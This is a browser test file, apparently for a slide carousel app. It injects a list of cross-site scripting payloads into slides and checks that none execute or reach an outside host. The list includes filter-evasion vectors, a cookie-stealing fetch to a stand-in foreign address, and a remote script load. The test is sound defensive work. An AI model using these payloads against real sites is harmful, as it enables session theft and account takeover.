import { expect, test, visibleScreen } from '../../support/fixtures';
import { watchConsole } from './watch';

// Stands for any host outside the machine (a documentation range): nothing may ask it anything.
const FOREIGN = 'http://203.0.113.7';

/**
 * Known ways of getting script into markup. Each one, if it ran, would set `window.__pwned`, open a
 * dialog or reach the foreign host; links and form targets would run when tapped.
 */
const PAYLOADS: string[] = [
  '<script>window.__pwned = 1</script>',
  '<img src=x onerror="window.__pwned = 2">',
  '<svg onload="window.__pwned = 3"></svg>',
  '<svg><script>window.__pwned = 4</script></svg>',
  '<a href="javascript:window.__pwned = 5">lien</a>',
  '<a href="data:text/html,<script>alert(6)</script>">lien</a>',
  '<iframe src="javascript:parent.__pwned = 7"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned = 8</script>"></iframe>',
  '<body onload="window.__pwned = 9">',
  '<details open ontoggle="window.__pwned = 10"><summary>s</summary></details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 11">',
  '<math href="javascript:window.__pwned = 12">clic</math>',
  '<svg><a xlink:href="javascript:window.__pwned = 13"><text x="10" y="20">clic</text></a></svg>',
  '<object data="javascript:window.__pwned = 14"></object>',
  '<embed src="javascript:window.__pwned = 15">',
  '<form action="javascript:window.__pwned = 16"><button formaction="javascript:window.__pwned = 16">envoi</button></form>',
  '<input autofocus onfocus="window.__pwned = 17">',
  '<video><source onerror="window.__pwned = 18"></video>',
  '<audio src=x onerror="window.__pwned = 19"></audio>',
  '<scr<script>ipt>window.__pwned = 20</scr</script>ipt>',
  '<<img src=x onerror=window.__pwned=21>>',
  '<img """><script>window.__pwned = 22</script>">',
  '<img src=x onerror=window.__pwned=23//',
  '<svg><animate onbegin="window.__pwned = 24" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set attributeName="onmouseover" to="window.__pwned = 25"/></svg>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=26>"></noscript>',
  '<a href="  JaVaScRiPt:window.__pwned = 27">lien</a>',
  '<a href="java&#x09;script:window.__pwned = 28">lien</a>',
  '<a href="vbscript:msgbox(29)">lien</a>',
  '<template><img src=x onerror="window.__pwned = 30"></template>',
  '<marquee onstart="window.__pwned = 31">défile</marquee>',
  '<img src=x onerror="alert(32)">',
  '<div onclick="window.__pwned = 33" class="tap-me">touche</div>',
  `<img src=x onerror="fetch('${FOREIGN}/steal?' + document.cookie)">`,
  `<script src="${FOREIGN}/evil.js"></script>`,
  `<link rel="stylesheet" href="${FOREIGN}/x.css">`,
  `<meta http-equiv="refresh" content="0;url=${FOREIGN}/">`,
  `<iframe src="${FOREIGN}/"></iframe>`,
  `<base href="${FOREIGN}/">`,
  `<style>@import url(${FOREIGN}/s.css);</style>`,
  `<object data="${FOREIGN}/x"></object>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:window.__pwned = 42">x</maction></math>`,
  '<a href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoNDMpPjwvc3ZnPg==">lien</a>',
  '<img src="x:alert(44)" onerror="eval(src)">',
  '<p style="background:url(javascript:window.__pwned=45)">fond</p>',
];

const marker = (index: number) => `Diapo ${index + 1} sur ${PAYLOADS.length}`;

test('hostile slide markup shows as text and markup only: nothing runs, nothing calls out', async ({
  signedIn: page,
  api,
}) => {
  test.slow();
  const console = watchConsole(page);
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // Anything not on loopback is stopped here and remembered, so that nothing leaves the machine.
  const foreign: string[] = [];
  await page.context().route(
    (url) => !['127.0.0.1', 'localhost'].includes(url.hostname),
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );

  for (const [index, payload] of PAYLOADS.entries()) {
    await api.createSlide(`<p class="marker">${marker(index)}</p>${payload}`);
  }
  await page.reload();
  const home = visibleScreen(page);
  const slides = home.locator('swiper-slide');
  await expect(slides).toHaveCount(PAYLOADS.length);
  // The slider starts once home has settled: one dot per slide says it can be moved.
  await expect(home.locator('.swiper-pagination-bullet')).toHaveCount(PAYLOADS.length);

  for (const index of PAYLOADS.keys()) {
    await page.evaluate((i) => {
      const slider = document.querySelector('swiper-container') as unknown as {
        swiper: { slideTo(index: number, speed: number): void };
      };
      slider.swiper.slideTo(i, 0);
    }, index);
    await expect(home.getByText(marker(index), { exact: true })).toBeInViewport();
  }

  const inSlides = await page.evaluate(() => {
    const root = document.querySelector('swiper-container');
    const all = root ? Array.from(root.querySelectorAll('*')) : [];
    // What would run in the app's own page when followed. The framework's sanitiser keeps links
    // of schemes that cannot (data:, vbscript:, and javascript: made "unsafe:").
    const dangerous = /^\s*javascript:/i;
    return {
      elements: [
        ...new Set(
          all
            .map((e) => e.localName)
            .filter((name) =>
              [
                'script',
                'iframe',
                'object',
                'embed',
                'form',
                'style',
                'link',
                'meta',
                'base',
                'svg',
                'math',
              ].includes(name),
            ),
        ),
      ],
      handlers: all.flatMap((e) =>
        Array.from(e.attributes)
          .filter((a) => a.name.toLowerCase().startsWith('on'))
          .map((a) => `${e.localName}[${a.name}]`),
      ),
      links: all.flatMap((e) =>
        ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc']
          .map((name) => e.getAttribute(name))
          .filter((value): value is string => value !== null && dangerous.test(value)),
      ),
    };
  });

  expect(
    await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned),
  ).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(foreign).toEqual([]);
  expect(inSlides).toEqual({ elements: [], handlers: [], links: [] });
  // The content policy's reports of what it blocked are the second wall holding, not a fault.
  expect(
    console.errors.filter(
      (line) => !line.includes('violates the following Content Security Policy'),
    ),
  ).toEqual([]);
  // The screen around the slides still works.
  await home.getByRole('button', { name: 'Appareils', exact: true }).click();
  await expect(visibleScreen(page).locator('ion-title')).toHaveText('Appareils');
});
